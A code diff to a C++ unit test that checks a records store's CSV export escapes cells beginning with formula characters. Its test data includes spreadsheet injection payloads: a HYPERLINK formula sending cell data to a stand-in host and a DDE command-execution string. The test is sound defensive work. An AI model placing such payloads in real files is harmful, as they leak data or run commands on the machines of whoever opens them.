@@ -10,6 +10,7 @@
 #include <QJsonDocument>
 #include <QJsonObject>
 
+#include <string_view>
 #include <vector>
 
 namespace {
@@ -313,19 +314,21 @@ TEST_P(RegisterStore, CsvTextsThatStartAFormulaAreWrittenAsText)
     struct Case {
         const char* Stored;
         const char* Exported;
+        // Names and record numbers are stored trimmed, so a leading blank survives in the notes alone.
+        bool NotesOnly = false;
     };
     const std::vector<Case> cases{
         {"=HYPERLINK(\"http://x.example/?d=\"&A1,\"Ver\")", "'=HYPERLINK(\"http://x.example/?d=\"&A1,\"Ver\")"},
         {"+cmd|'/C calc'!A0", "'+cmd|'/C calc'!A0"},
         {"-2+3", "'-2+3"},
         {"@SUMA(A1:A9)", "'@SUMA(A1:A9)"},
-        {"\t=1+1", "'\t=1+1"},
-        {"\r=1+1", "'\r=1+1"},
+        {"\t=1+1", "'\t=1+1", true},
+        {"\r=1+1", "'\r=1+1", true},
         {"-12", "-12"},
         {"-3,5", "-3,5"},
         {"+34", "+34"},
         {"-", "'-"},
-        {" =1+1", " =1+1"},
+        {" =1+1", " =1+1", true},
         {"Ana = Eva", "Ana = Eva"},
     };
     std::vector<qint64> visits;
@@ -345,7 +348,9 @@ TEST_P(RegisterStore, CsvTextsThatStartAFormulaAreWrittenAsText)
         const QJsonArray rows = QJsonDocument::fromJson(QByteArray::fromStdString(read.Output)).object()[QStringLiteral("rows")].toArray();
         ASSERT_EQ(rows.size(), 2);
         const QJsonArray header = rows[0].toArray();
-        for (const char* heading : {"Nombre", "Historia", "Notas"}) {
+        for (const char* heading : {"Nombre", "Expediente", "Notas"}) {
+            if (cases[i].NotesOnly && std::string_view(heading) != "Notas")
+                continue;
             const qsizetype column = header.toVariantList().indexOf(QString::fromUtf8(heading));
             ASSERT_GE(column, 0) << heading;
             EXPECT_EQ(rows[1].toArray()[column].toString().toStdString(), cases[i].Exported) << heading;
